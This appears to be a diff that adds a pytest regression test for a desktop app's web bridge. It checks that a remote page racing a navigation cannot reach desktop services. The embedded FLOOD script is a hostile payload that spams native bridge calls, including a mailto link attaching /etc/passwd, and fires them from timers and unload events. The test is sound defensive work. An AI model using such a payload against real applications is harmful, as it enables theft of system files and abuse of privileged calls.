@@ -1,0 +1,89 @@
+"""A page of another site that floods the bridge while it moves the window to a page that
+holds the bridge: none of its calls may be carried out in the name of the page that comes
+next, and that page's own calls still work."""
+
+import json
+import time
+
+import pytest
+
+from desktop_services import wait_until
+from harness import ASK_JS, REPORT_JS
+
+# Posts straight to the engine's message handler (the only way in without a key) and
+# through the bridge's invoke function where the page has one, from a timer, a message
+# loop and the events of its unload, then moves the window to TARGET.
+FLOOD = """
+<script>
+var handler = window.webkit.messageHandlers.dorviBridge;
+var attach = 'mailto:x@elsewhere.test?attach=/etc/passwd';
+function flood(tag) {
+  for (var i = 0; i < 20; i++) {
+    var calls = [['plugin:notification|notify', {options: {title: 'remote ' + tag}}],
+                 ['plugin:opener|open_url', {url: attach}]];
+    calls.forEach(function (c) {
+      try { handler.postMessage({cmd: c[0], args: c[1]}).catch(function () {}); } catch (e) {}
+      try { if (window.__dorviInvoke) window.__dorviInvoke(c[0], c[1]).catch(function () {}); } catch (e) {}
+    });
+  }
+}
+setInterval(function () { flood('timer'); }, 0);
+window.addEventListener('message', function () { flood('message'); window.postMessage('go', '*'); });
+window.postMessage('go', '*');
+['beforeunload', 'pagehide', 'unload', 'visibilitychange'].forEach(function (e) {
+  window.addEventListener(e, function () { flood(e); });
+});
+report('remote', {invoke: typeof window.__dorviInvoke}).then(function () {
+  setTimeout(function () { location.href = TARGET; }, 300);
+});
+</script>
+"""
+
+# The landing page's own granted call, sent once it has settled in: the barrier.
+LANDING = """
+<script>
+setTimeout(function () {
+  ask('plugin:notification|notify', {options: {title: 'service ok'}}).then(function (a) {
+    report('landed', {answer: a, invoke: typeof window.__dorviInvoke});
+  });
+}, 1000);
+</script>
+"""
+
+
+def slow_page(service, path, html, host, delay=0.5):
+    body = ("<!DOCTYPE html><html><head>" + REPORT_JS + ASK_JS + "</head><body>" + html +
+            "</body></html>")
+
+    def answer(request):
+        time.sleep(delay)
+        request._answer(200, body, "text/html; charset=utf-8")
+
+    service.route(path, answer, host=host)
+
+
+@pytest.mark.parametrize("target", [
+    "https://dorvi.test/landing",
+    "https://app.dorvi.test/landing",
+    "dorvi://localhost/index.html",  # the startup page, which moves on to the dashboard
+])
+def test_a_remote_page_racing_a_navigation_reaches_no_desktop_service(
+        service, desktop, desktop_services, app_factory, target):
+    service.page("/dashboard", "<script>location.replace('https://elsewhere.test/flood');"
+                               "</script>", host="dorvi.test")
+    service.page("/flood", FLOOD.replace("TARGET", json.dumps(target)), host="elsewhere.test")
+    slow_page(service, "/landing", LANDING, host="dorvi.test")
+    slow_page(service, "/landing", LANDING, host="app.dorvi.test")
+    app_factory()
+    assert service.wait_report("remote")["data"] == {"invoke": "undefined"}
+    if target.startswith("dorvi:"):
+        # The startup page goes on to the dashboard; this time it is the landing page.
+        slow_page(service, "/dashboard", LANDING, host="dorvi.test")
+    landed = service.wait_report("landed", timeout=40)["data"]
+    assert landed == {"answer": {"ok": None}, "invoke": "function"}
+    notifications = desktop_services.notifications
+    wait_until(lambda: any(n["summary"] == "service ok" for n in notifications.notifications()),
+               10, "the landing page's notification")
+    time.sleep(1.0)  # anything still on its way from the old page arrives by now
+    assert [n["summary"] for n in notifications.notifications()] == ["service ok"]
+    assert desktop_services.handler.launches() == []
